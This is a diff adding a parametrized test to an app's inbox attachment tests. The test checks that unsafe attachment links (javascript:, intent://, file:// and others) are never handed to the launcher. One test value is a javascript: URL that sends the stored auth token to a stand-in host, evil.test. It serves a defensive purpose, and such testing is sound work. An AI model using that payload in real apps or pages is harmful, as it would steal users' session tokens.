@@ -265,6 +265,20 @@ describe('ClientHomePageState Inbox actions', () => {
     await home.state.openAttachment(attachment);
     expect(home.snacks).toEqual(['Bad state: Could not open attachment.']);
   });
+
+  it.each([
+    'javascript:fetch("https://evil.test/?t="+localStorage.getItem("token"))',
+    'intent://scan#Intent;end',
+    'file:///data/user/0/app/files/token',
+    'tel:+911234567890',
+    'http://files.test/a.pdf',
+  ])('never hands the launcher the attachment link %s', async (link) => {
+    const home = homeFixture();
+    home.state.mount();
+    await home.state.openAttachment(new PortalMessageAttachment('a.pdf', link, null));
+    expect(home.launcher.opened).toEqual([]);
+    expect(home.snacks).toEqual(['Bad state: Could not open download link.']);
+  });
 });
 
 describe('ClientHomePageState sign-out', () => {
